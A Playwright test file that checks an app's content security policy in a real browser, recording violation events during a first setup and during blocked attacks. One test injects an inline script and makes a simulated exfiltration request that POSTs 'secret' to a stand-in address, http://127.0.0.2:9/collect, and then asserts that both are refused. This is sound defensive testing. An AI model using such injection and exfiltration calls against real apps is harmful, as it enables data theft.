/*
 * These checks hold the app to its content security policy in a real browser: a whole first setup
 * must raise no violation, while an injected inline script and a plain http request must both be
 * stopped. A script added to the context records every violation event on the window before page
 * code runs, and the tests read that list back from outside.
 */
import { expect, firstRunSetup, openApp, test, text } from './kestrin';

type Violation = { directive: string; blockedURI: string };
declare global {
  interface Window {
    violations: Violation[];
    inlineScriptRan?: boolean;
  }
}

test.beforeEach(async ({ context }) => {
  // Init scripts run in each new document before its own scripts, so violations during loading are
  // recorded too. Each navigation starts with an empty list.
  await context.addInitScript(() => {
    window.violations = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      window.violations.push({ directive: event.effectiveDirective, blockedURI: event.blockedURI }),
    );
  });
});

const violations = (page: import('@playwright/test').Page) => page.evaluate(() => window.violations);

test('the app runs a whole first setup under its content security policy without a violation', async ({ page, context }) => {
  // The browser also reports a policy it cannot read in full, on the console.
  const policyMessages: string[] = [];
  // Listening starts before the setup loads the page, so messages from the first load count.
  page.on('console', (message) => {
    if (/content security policy/i.test(message.text())) policyMessages.push(message.text());
  });
  await firstRunSetup(page, context);
  await expect(text(page, 'Tokens')).toBeVisible();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(await violations(page)).toEqual([]);
  expect(policyMessages).toEqual([]);
});

test('injected inline scripts do not run and plain http leaves only for this device', async ({ page }) => {
  await openApp(page);
  await expect(text(page, 'Next!')).toBeVisible();
  await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = 'window.inlineScriptRan = true';
    document.head.append(script);
  });
  const outcome = await page.evaluate(() =>
    fetch('http://127.0.0.2:9/collect', { method: 'POST', body: 'secret' }).then(
      () => 'sent',
      () => 'refused',
    ),
  );
  expect(outcome).toBe('refused');
  expect(await page.evaluate(() => window.inlineScriptRan)).toBeUndefined();
  // Violation events arrive asynchronously, hence the poll. Their order follows the two attempts
  // above.
  await expect.poll(() => violations(page)).toEqual([
    { directive: 'script-src-elem', blockedURI: 'inline' },
    { directive: 'connect-src', blockedURI: 'http://127.0.0.2:9/collect' },
  ]);
});
